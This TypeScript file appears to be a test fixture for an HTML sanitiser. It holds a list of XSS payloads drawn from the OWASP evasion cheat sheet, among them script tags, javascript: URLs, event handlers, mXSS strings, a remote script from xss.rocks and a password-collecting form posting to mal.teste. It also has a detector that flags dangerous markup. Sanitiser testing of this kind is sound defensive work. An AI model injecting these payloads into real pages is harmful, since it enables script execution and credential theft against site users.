// Hostile fragments after the OWASP XSS filter evasion cheat sheet, and what counts as "could run". The browser
// journey runs them through the sanitiser in Chromium (a simulated DOM parses markup differently from a browser,
// so it would prove nothing about this).

export const FRAGMENTOS_HOSTIS: ReadonlyArray<readonly [string, string]> = [
  ['script', `<script>alert('XSS')</script>`],
  ['script with src', `<script src="https://xss.rocks/xss.js"></script>`],
  ['onerror image', `<img src="x" onerror="alert('XSS')">`],
  ['image with javascript: src', `<img src="javascript:alert('XSS');">`],
  ['javascript: link', `<a href="javascript:alert('XSS')">clique</a>`],
  ['javascript: link, mixed case and entities', `<a href="JaVaScRiPt&#58;alert(1)">clique</a>`],
  ['javascript: link with a tab inside', `<a href="jav&#x09;ascript:alert('XSS');">clique</a>`],
  ['data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">clique</a>`],
  ['vbscript: link', `<a href="vbscript:msgbox(1)">clique</a>`],
  ['SVG with script', `<svg><script>alert(1)</script></svg>`],
  ['SVG onload', `<svg onload="alert(1)"></svg>`],
  ['SVG link', `<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>`],
  ['iframe', `<iframe src="https://xss.rocks/scriptlet.html"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>alert(1)</script>"></iframe>`],
  [
    'form with action',
    `<form action="https://mal.teste/"><input name="senha"><button>Enviar</button></form>`,
  ],
  ['body onload', `<body onload="alert('XSS')">`],
  ['event on a formatting element', `<b onmouseover="alert(1)" onclick="alert(1)">negrito</b>`],
  [
    'style that covers the screen',
    `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">x</div>`,
  ],
  ['style with url()', `<span style="background-image:url(javascript:alert(1))">x</span>`],
  ['style element', `<style>body{display:none}</style>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`],
  ['object and embed', `<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">`],
  ['math with a javascript: link', `<math><mi xlink:href="javascript:alert(1)">x</mi></math>`],
  ['malformed nesting', `<<script>alert(1);//<</script>`],
  ['details ontoggle', `<details open ontoggle="alert(1)">x</details>`],
  ['base href', `<base href="javascript:alert(1)//">`],
  ['link stylesheet', `<link rel="stylesheet" href="javascript:alert(1)">`],
  ['mXSS through noscript', `<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>`],
  ['mXSS through a namespace switch', `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`],
]

const ELEMENTOS_ATIVOS = new Set([
  'script',
  'iframe',
  'frame',
  'form',
  'input',
  'button',
  'svg',
  'math',
  'object',
  'embed',
  'style',
  'meta',
  'base',
  'link',
  'img',
  'details',
])

/** Everything in sanitised markup that could run, load or cover the screen, as a browser reads it. */
export function perigos(html: string): string[] {
  // a parsed document that is not shown: nothing in it loads or runs while it is inspected
  const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html')
  const achados: string[] = []
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (ELEMENTOS_ATIVOS.has(tag)) achados.push(tag)
    for (const a of Array.from(el.attributes)) {
      if (/^on/i.test(a.name)) achados.push(a.name)
      if (/href|src|action|data|formaction/i.test(a.name) && !/^https?:\/\//i.test(a.value))
        achados.push(`${a.name}=${a.value}`)
      if (a.name === 'style' && /position|url\(|z-index|expression/i.test(a.value))
        achados.push(`style=${a.value}`)
    }
  }
  return achados
}
